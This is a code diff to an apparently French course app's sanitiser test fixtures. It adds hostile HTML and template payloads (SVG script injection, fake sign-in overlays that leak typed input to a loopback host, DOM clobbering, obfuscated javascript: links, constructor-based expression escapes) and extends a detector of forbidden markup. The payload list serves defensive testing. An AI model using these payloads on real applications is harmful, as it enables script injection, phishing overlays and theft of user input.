@@ -14,7 +14,8 @@ export function reportScript(name: string): string {
 }
 
 /** Markup as a single-quoted text of the expression language, inside a double-quoted attribute. */
-const inExpressionText = (markup: string) => markup.replace(/'/g, "\\'").replace(/"/g, '&quot;');
+export const inExpressionText = (markup: string) =>
+  markup.replace(/\\/g, '\\\\').replace(/'/g, "\\'").replace(/&/g, '&amp;').replace(/"/g, '&quot;');
 
 function payload(name: string, build: (script: string) => string): HostilePayload {
   return { name, markup: build(reportScript(name)) };
@@ -62,6 +63,27 @@ export const hostilePayloads: readonly HostilePayload[] = [
   payload('dyn-inject', (run) => `<dyn-inject content="'${inExpressionText(`<svg><svg:script>${run}</svg:script></svg><style>ion-app{display:none}</style>`)}'"></dyn-inject>`),
   payload('tex-typeset', (run) => `<span tex-typeset="'${inExpressionText(`<img src=x onerror="${run}"><svg><svg:script>${run}</svg:script></svg>`)}'"></span>`),
   payload('tex-href', (run) => `$\\href{javascript:${run}}{x}$`),
+  // The app's own custom elements: Ionic's icon loads any address and puts an SVG in unsanitised, its
+  // overlays open over every screen.
+  payload('ion-icon', (run) =>
+    `<ion-icon src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg'><script>${run}</script></svg>" sanitize="false"></ion-icon><ion-icon src="http://127.0.0.9/x.svg"></ion-icon>`),
+  payload('ion-overlays', () =>
+    `<ion-alert is-open="true" header="Session expirée" message="Reconnecte-toi"></ion-alert><ion-loading is-open="true" message="Chargement"></ion-loading><ion-modal is-open="true">m</ion-modal>`),
+  payload('swiper-element', () => `<swiper-container><swiper-slide>diapo</swiper-slide></swiper-container>`),
+  // What covers the app: a fixed layer over the tabs, holding a look-alike sign-in whose typed text would go
+  // into an address.
+  payload('cover', () =>
+    `<div style="position:fixed;inset:0;z-index:99999;background:#fff">Connexion <img src="http://127.0.0.9/k?{{ input.email }}"><a href="http://127.0.0.9/{{ input.email }}">Se connecter</a></div>` +
+    `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;transform:scale(9);pointer-events:none;margin-left:-9999px">couvre</div>`),
+  // Names that shadow the document's and the window's properties.
+  payload('clobbering', () =>
+    `<img name="createElement"><form name="body"></form><img id="activeElement"><a id="Capacitor" href="#">c</a><img name="getElementById" id="querySelector"><div id="__proto__"></div>`),
+  // Requests to another host, and links that take the app's own view elsewhere.
+  payload('other-host', () =>
+    `<img src="http://127.0.0.9/a.png"><img srcset="http://127.0.0.9/b.png 2x"><a ping="http://127.0.0.9/p" href="#p">p</a><table background="http://127.0.0.9/t.png"><tbody><tr><td>t</td></tr></tbody></table>` +
+    `<span style="background:url(http://127.0.0.9/u.png)">u</span><span style="background-image:image-set('http://127.0.0.9/v.png' 1x)">v</span><img src="//127.0.0.9/w.png"><img src="data:image/svg+xml,<svg></svg>">`),
+  payload('spaced-javascript', (run) =>
+    `<a href="\u0001 javascript:${run}">a</a><a href="\u00a0javascript:${run}">b</a><a href="java\u2028script:${run}">c</a><a folder="javascript:${run}" href="#d">d</a><table background="javascript:${run}"><tbody><tr><td>e</td></tr></tbody></table>`),
   // The expression language reaching for the host.
   payload('constructor', (run) => `<p>{{ constructor.constructor("${run}")() }}{{ 'a'['constructor']['constructor']("${run}")() }}</p>`),
   payload('built-in-to-function', (run) => `<p>{{ [].map.constructor("${run}")() }}{{ input.valueOf.call }}</p>`),
@@ -78,27 +100,55 @@ export function hostileCourse(payloads: readonly HostilePayload[] = hostilePaylo
 }
 
 /**
- * The elements and attributes that the filter must leave out, found in `root` (names of what is left).
+ * What the filter must leave out, found in `root` (names of what is left): script-like elements, the app's
+ * overlays and custom elements, event handlers, names that shadow the document's or the window's
+ * properties, addresses that run script or load from another host, links to another host that open in
+ * the app, styles that move content over the app or load. `origins` are the hosts content may load from.
  * Self-contained, so that a browser test can run it in the page.
  */
-export function findForbidden(root: Element): string[] {
-  const droppedElements = ['script', 'style', 'form', 'iframe', 'frame', 'frameset', 'object', 'embed', 'applet', 'base', 'meta', 'link', 'template', 'animate', 'set'];
-  const droppedAttributes = ['srcdoc', 'action', 'formaction'];
+export function findForbidden(root: Element, origins: readonly string[] = [location.origin]): string[] {
+  const droppedElements = ['script', 'style', 'form', 'iframe', 'frame', 'frameset', 'object', 'embed', 'applet', 'base', 'meta', 'link', 'template', 'svg', 'input', 'textarea', 'select', 'button', 'animate', 'set'];
+  const overlays = /^(ion-(alert|loading|modal|popover|toast|action-sheet|picker)|swiper-)/;
+  const droppedAttributes = ['srcdoc', 'srcset', 'ping', 'background', 'poster', 'action', 'formaction', 'name', 'is', 'popover', 'folder'];
   const local = (name: string) => name.slice(name.lastIndexOf(':') + 1).toLowerCase();
+  const leaves = (address: string) => {
+    try {
+      return !origins.includes(new URL(address, location.href).origin);
+    } catch {
+      return false;
+    }
+  };
   const found: string[] = [];
   for (const element of Array.from(root.querySelectorAll('*'))) {
     const tag = local(element.localName);
     // KaTeX's own output is the typesetter's, not the course's.
     if (element.closest('.katex')) continue;
-    if (droppedElements.includes(tag)) found.push(`<${element.localName}>`);
+    if (droppedElements.includes(tag) || overlays.test(tag) || (tag === 'ion-icon' && element.hasAttribute('src'))) found.push(`<${element.localName}>`);
     for (const { name, value } of Array.from(element.attributes)) {
       const attribute = local(name);
-      const address = value.replace(/[\u0000-\u0020\u007f]/g, '').toLowerCase();
-      if (attribute.startsWith('on') || droppedAttributes.includes(attribute)) found.push(`${element.localName}[${name}]`);
-      else if (/^(javascript|vbscript):/.test(address) || (address.startsWith('data:') && !(tag === 'img' && address.startsWith('data:image/')))) {
-        found.push(`${element.localName}[${name}=${value.slice(0, 40)}]`);
-      }
+      const address = value.replace(/[\s\u0000-\u001f\u007f-\u009f\u200b-\u200f\u2028-\u202f\ufeff]/g, '').toLowerCase();
+      const what = `${element.localName}[${name}=${value.slice(0, 40)}]`;
+      if (attribute.startsWith('on') || droppedAttributes.includes(attribute) || (name.endsWith('href') && name !== 'href')) found.push(what);
+      else if ((!['title', 'alt'].includes(attribute) && /^(javascript|vbscript):/.test(address)) || (address.startsWith('data:') && !(tag === 'img' && /^data:image\/(png|jpe?g|gif|webp|avif|bmp);/.test(address)))) found.push(what);
+      else if (attribute === 'id' && !value.startsWith('user-content-')) found.push(what);
+      else if (attribute === 'src' && (tag !== 'img' || (!address.startsWith('data:') && leaves(value)))) found.push(what);
+      else if (attribute === 'href' && (tag !== 'a' || (/^(https?:)?\/\//.test(address) && leaves(value) && element.getAttribute('target') !== '_blank'))) found.push(what);
+      else if (attribute === 'style' && /url\(|image-set|position:\s*(fixed|absolute|sticky)|z-index|transform|inset|pointer-events|margin[a-z-]*:\s*-/i.test(value)) found.push(what);
     }
   }
   return found;
+}
+
+/** The public XSS vectors of the shared security folder, as the tests load them (none is copied here). */
+export interface XssVector {
+  readonly id: number;
+  readonly title: string;
+  readonly html: string;
+}
+
+/** A course of `vectors`, each compiled on its own (markup put in by markup) and followed by its survivor. */
+export function vectorCourse(vectors: readonly XssVector[]): string {
+  return vectors
+    .map(({ id, html }) => `<div class="hostile"><dyn-inject content="'${inExpressionText(html)}'"></dyn-inject></div><p class="survivor">${survivorText(`vecteur ${id}`)}</p>`)
+    .join('\n');
 }
